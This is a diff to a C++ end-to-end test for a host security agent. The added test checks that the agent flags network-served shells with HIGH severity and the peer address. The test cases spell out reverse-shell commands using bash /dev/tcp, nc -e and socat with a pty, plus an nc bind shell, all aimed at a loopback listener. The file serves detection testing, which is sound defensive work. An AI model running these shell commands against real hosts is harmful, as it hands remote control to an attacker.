@@ -6,6 +6,7 @@
 #include <netinet/in.h>
 #include <openssl/evp.h>
 #include <openssl/hmac.h>
+#include <poll.h>
 #include <signal.h>
 #include <sys/prctl.h>
 #include <sys/socket.h>
@@ -1136,6 +1137,139 @@ TEST_F(AgentE2E, ProgramsPosingAsTheSystemAreFlagged) {
     EXPECT_EQ(!seen[c.pid].first.empty(), c.flagged) << c.argv[0] << ": " << seen[c.pid].first;
     if (c.flagged) {
       EXPECT_EQ(seen[c.pid].second, "HIGH") << c.argv[0];
+    }
+  }
+}
+
+// TCP listeners on loopback that accept every connection and hold it open until they go.
+class HeldConnections {
+ public:
+  HeldConnections() {
+    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    ::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a);
+    ::listen(fd_, 16);
+    socklen_t len = sizeof a;
+    ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
+    port_ = ntohs(a.sin_port);
+    thread_ = std::jthread([this](std::stop_token t) {
+      while (!t.stop_requested()) {
+        pollfd p{fd_, POLLIN, 0};
+        if (::poll(&p, 1, 20) <= 0) continue;
+        if (int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC); c >= 0) held_.push_back(c);
+      }
+    });
+  }
+  ~HeldConnections() {
+    thread_ = {};
+    for (int c : held_) ::close(c);
+    ::close(fd_);
+  }
+  uint16_t Port() const { return port_; }
+
+ private:
+  int fd_ = -1;
+  uint16_t port_ = 0;
+  std::vector<int> held_;  // the accepting thread's alone until it is joined
+  std::jthread thread_;
+};
+
+// Shells served over the network (T1059.004): a reverse shell by bash's /dev/tcp, by nc -e, by
+// socat on a terminal, and a bind shell, each a HIGH start naming its peer; a shell of the test's
+// own, and a program that is no shell on a socket, are none.
+TEST_F(AgentE2E, ShellsOnSocketsAreAlertedWithTheirPeer) {
+  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "shell.yaml",
+                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
+                                    "collection:\n  procevents_interval: 1s\n",
+                                    0600));
+  HeldConnections attacker;
+  const std::string at = "127.0.0.1:" + std::to_string(attacker.Port());
+  const std::string events = dir_ / "events";
+  AgentProcess agent(dir_, {"-config", dir_ / "shell.yaml"}, {"NORVA_EVENTS_DIR=" + events});
+  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
+  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
+  const std::string dev_tcp = "/dev/tcp/127.0.0.1/" + std::to_string(attacker.Port());
+  struct Case {
+    std::string name;
+    std::vector<std::string> argv;
+    std::string shell;  // the shell's program; "" when no alert is due
+    std::string peer;
+  } cases[] = {
+      {"bash /dev/tcp",
+       {"/bin/bash", "-c", "exec /bin/bash -i >& " + dev_tcp + " 0>&1"},
+       "/usr/bin/bash",
+       at},
+      {"nc -e",
+       {"/usr/bin/nc.traditional", "-e", "/bin/sh", "127.0.0.1", std::to_string(attacker.Port())},
+       "/usr/bin/dash",
+       at},
+      {"socat pty",
+       {"/usr/bin/socat", "exec:/bin/bash -li,pty,stderr", "tcp:" + at},
+       "/usr/bin/bash",
+       at},
+      {"not a shell", {"/bin/bash", "-c", "exec /usr/bin/sleep 30 < " + dev_tcp}, "", ""},
+      {"own shell", {"/bin/bash", "-c", "sleep 30"}, "", ""},
+  };
+  std::vector<std::unique_ptr<Marked>> running;
+  for (const auto& c : cases) running.push_back(std::make_unique<Marked>(c.argv));
+  // A bind shell, and the connection that reaches it.
+  int bind_port = 0;
+  {
+    HeldConnections probe;  // a free port, given back at once
+    bind_port = probe.Port() + 1;
+  }
+  running.push_back(std::make_unique<Marked>(std::vector<std::string>{
+      "/usr/bin/nc.traditional", "-l", "-p", std::to_string(bind_port), "-e", "/bin/bash"}));
+  int client = -1;
+  for (int i = 0; i < 200 && client < 0; ++i) {
+    client = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    a.sin_port = htons(static_cast<uint16_t>(bind_port));
+    if (::connect(client, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
+      ::close(client);
+      client = -1;
+      std::this_thread::sleep_for(10ms);  // until nc listens
+    }
+  }
+  ASSERT_GE(client, 0);
+  sockaddr_in mine{};
+  socklen_t len = sizeof mine;
+  ::getsockname(client, reinterpret_cast<sockaddr*>(&mine), &len);
+  const std::string client_at = "127.0.0.1:" + std::to_string(ntohs(mine.sin_port));
+  ASSERT_TRUE(eventsHold(events, {"\"peer\":\"" + client_at + "\""})) << agent.Output();
+  for (const auto& c : cases) {
+    if (!c.shell.empty()) {
+      ASSERT_TRUE(eventsHold(events, {"\"exe\":\"" + c.shell + "\"", "\"peer\":\"" + c.peer}))
+          << c.name;
+    }
+  }
+  agent.Signal(SIGTERM);
+  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
+  ::close(client);
+  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
+  std::map<std::string, int> shells_by_peer;  // "exe peer": HIGH entries
+  std::set<std::string> flagged_programs;
+  for (const auto& ev : readSignedEvents(events, key)) {
+    if (ev["source"] != "processevents" || !ev["details"]["events"].is_array()) continue;
+    for (const auto& e : ev["details"]["events"]) {
+      if (!e.contains("socket_shell")) continue;
+      EXPECT_EQ(ev["severity"], "HIGH");
+      EXPECT_EQ(e["mitre_technique"], "T1059.004");
+      shells_by_peer[e["exe"].get<std::string>() + " " +
+                     e["socket_shell"]["peer"].get<std::string>()]++;
+      flagged_programs.insert(e["cmdline"].get<std::string>());
+    }
+  }
+  EXPECT_GE(shells_by_peer["/usr/bin/bash " + client_at], 1) << "the bind shell";
+  for (const auto& c : cases) {
+    if (c.shell.empty()) {
+      for (const auto& p : flagged_programs) {
+        EXPECT_EQ(p.find("sleep 30"), std::string::npos) << c.name << ": " << p;
+      }
     }
   }
 }
